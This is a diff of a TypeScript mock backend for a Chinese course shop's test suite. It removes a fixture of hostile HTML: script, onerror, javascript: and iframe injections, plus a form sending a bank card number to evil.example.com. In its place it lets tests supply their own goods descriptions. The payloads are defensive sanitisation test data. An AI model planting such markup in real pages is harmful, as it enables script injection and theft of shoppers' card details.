@@ -189,15 +189,12 @@ function listOf(kind: GoodsListPath): OpDef {
   };
 }
 
-const HOSTILE_HTML = [
-  '<p>课程由<strong>十年教龄</strong>的主讲老师授课，含全程直播与录播回放。</p>',
-  '<script>window.__goodsHacked = true;</script>',
-  '<p><img src="x" onerror="window.__goodsHacked = true"> 报名即送配套讲义。</p>',
-  '<p><a href="javascript:window.__goodsHacked = true">点此领取优惠</a></p>',
-  '<iframe srcdoc="<script>parent.__goodsHacked = true</script>"></iframe>',
-  '<form action="https://evil.example.com/steal"><input name="card" placeholder="银行卡号"></form>',
-  '<p>更多介绍见 <a href="https://www.example.com/course/intro">课程官网</a>。</p>',
-].join('');
+/** A test's own descriptions of goods (a `Map` of goods id to HTML), in place of the seeded ones. */
+export const GOODS_DESCRIPTIONS = 'goods:descriptions';
+
+const FIRST_HTML =
+  '<p>课程由<strong>十年教龄</strong>的主讲老师授课，含全程直播与录播回放。</p><p>报名即送配套讲义。</p>' +
+  '<p>更多介绍见 <a href="https://www.example.com/course/intro">课程官网</a>。</p>';
 
 const PLAIN_HTML = (g: GoodsSeed) =>
   `<p>${escapeXml(g.goodsName)}</p><ul><li>名师团队全程带学</li><li>阶段测评与学习报告</li><li>专属班主任答疑</li></ul><p style="color:#FF914D">报名后请添加班主任微信领取资料。</p>`;
@@ -206,7 +203,6 @@ interface DetailShape {
   pictures: number | '';
   materials: { materialName: string; content: string }[];
   saleAmount: number | null;
-  hostile: boolean;
 }
 
 const MATERIAL_PDF = { materialName: '课程大纲.pdf', content: JSON.stringify({ url: 'https://cdn.example.com/materials/Outline.PDF' }) };
@@ -217,10 +213,10 @@ const MATERIAL_BROKEN = { materialName: '往年真题合集', content: '真题�
 /** How the detail of a goods looks, by its place in its list. */
 function detailShape(g: GoodsSeed): DetailShape {
   const n = indexOf(g) - 1;
-  if (g.id === 301001n) return { pictures: 3, materials: [MATERIAL_PDF, MATERIAL_DOCX], saleAmount: 128, hostile: true };
-  if (g.id === 301002n) return { pictures: 1, materials: [MATERIAL_PDF, MATERIAL_DOCX, MATERIAL_MP4, MATERIAL_BROKEN], saleAmount: 9, hostile: false };
-  if (g.id === 301003n) return { pictures: '', materials: [], saleAmount: null, hostile: false };
-  return { pictures: [3, 1, 2][n % 3], materials: n % 2 === 0 ? [] : [MATERIAL_MP4, MATERIAL_PDF], saleAmount: 30 + n * 7, hostile: false };
+  if (g.id === 301001n) return { pictures: 3, materials: [MATERIAL_PDF, MATERIAL_DOCX], saleAmount: 128 };
+  if (g.id === 301002n) return { pictures: 1, materials: [MATERIAL_PDF, MATERIAL_DOCX, MATERIAL_MP4, MATERIAL_BROKEN], saleAmount: 9 };
+  if (g.id === 301003n) return { pictures: '', materials: [], saleAmount: null };
+  return { pictures: [3, 1, 2][n % 3], materials: n % 2 === 0 ? [] : [MATERIAL_MP4, MATERIAL_PDF], saleAmount: 30 + n * 7 };
 }
 
 function detailOf(state: StandinState, g: GoodsSeed): Record<string, unknown> {
@@ -232,7 +228,7 @@ function detailOf(state: StandinState, g: GoodsSeed): Record<string, unknown> {
   const info: Record<string, unknown> = {
     id: g.id,
     goodsName: g.goodsName,
-    content: shape.hostile ? HOSTILE_HTML : PLAIN_HTML(g),
+    content: (state.data.get(GOODS_DESCRIPTIONS) as Map<string, string> | undefined)?.get(g.id.toString()) ?? (g.id === 301001n ? FIRST_HTML : PLAIN_HTML(g)),
     goodsType: g.goodsType,
     picture: pictures,
     goodsDesc: g.goodsDesc,
